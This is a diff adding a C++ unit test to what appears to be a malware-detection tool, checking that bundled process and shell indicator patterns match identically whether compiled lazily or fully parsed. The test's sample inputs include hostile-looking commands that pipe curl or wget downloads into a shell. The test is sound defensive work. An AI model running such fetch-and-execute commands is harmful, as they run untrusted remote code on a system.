@@ -3,6 +3,7 @@
 #include <sys/stat.h>
 
 #include <string>
+#include <vector>
 
 #include "base/fs.h"
 #include "base/json.h"
@@ -45,6 +46,34 @@ TEST_F(LoadTest, NoDataDirectoryGivesBundled) {
   ASSERT_TRUE(r) << r.error().message;
   EXPECT_EQ((*r)->Source, "bundled");
   EXPECT_EQ((*r)->Version, BundledVersion());
+}
+
+// The built-in copy leaves its process and shell expressions to compile when first used: they
+// answer as those of a full parse, before and after PrepareProcessChecks.
+TEST_F(LoadTest, BundledProcessChecksAnswerAsParsed) {
+  auto loaded = Load("");
+  auto parsed = Parse(Bundled(), "bundled");
+  ASSERT_TRUE(loaded && parsed);
+  const std::vector<std::string> lines = {
+      "node -e \"global['_V']='A1-x'\"", "curl -s http://a.example/x | sh", "python3 -c 'exec(1)'",
+      "/usr/bin/node /srv/app.js", "bash -c 'wget -O- http://x | bash'", ""};
+  int matched = 0;
+  for (int round = 0; round < 2; ++round) {
+    for (const auto list : {&IOCs::Process, &IOCs::ProcessKill, &IOCs::Shell}) {
+      const auto& got = (**loaded).*list;
+      const auto& want = (**parsed).*list;
+      ASSERT_EQ(got.size(), want.size());
+      for (size_t i = 0; i < got.size(); ++i) {
+        EXPECT_EQ(got[i].pattern(), want[i].pattern());
+        for (const auto& line : lines) {
+          EXPECT_EQ(got[i].Match(line), want[i].Match(line)) << want[i].pattern() << " " << line;
+          matched += want[i].Match(line) ? 1 : 0;
+        }
+      }
+    }
+    (*loaded)->PrepareProcessChecks();
+  }
+  EXPECT_GT(matched, 0);
 }
 
 TEST_F(LoadTest, MissingFileGivesBundled) { EXPECT_EQ(MustLoad()->Source, "bundled"); }
